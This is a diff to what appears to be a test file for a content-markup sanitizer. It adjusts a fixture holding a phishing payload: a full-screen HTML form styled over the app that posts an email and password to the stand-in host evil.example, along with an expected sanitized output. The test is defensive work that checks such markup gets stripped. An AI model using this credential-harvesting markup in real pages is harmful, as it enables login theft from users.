@@ -3,13 +3,13 @@ import { ContentMarkupRules } from './ContentMarkupRules';
 
 /** A description that draws a full-screen sign-in over the app and posts it elsewhere. */
 const FAKE_SIGN_IN =
-  '<style>form{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647}</style>' +
+  '<p>Oferta</p><style>form{position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647}</style>' +
   '<form action="https://evil.example/login"><input name="email"><input type="password" name="senha">' +
   '<button>Entrar</button></form><p>Válido até domingo</p>';
 
 describe('ContentMarkupRules', () => {
   it.each([
-    ['a fake sign-in with its own style sheet', FAKE_SIGN_IN, 'Entrar<p>Válido até domingo</p>'],
+    ['a fake sign-in with its own style sheet', FAKE_SIGN_IN, '<p>Oferta</p>Entrar<p>Válido até domingo</p>'],
     [
       'a dialog the browser lays over the page',
       '<dialog open><a href="/x">ganhe</a></dialog>',
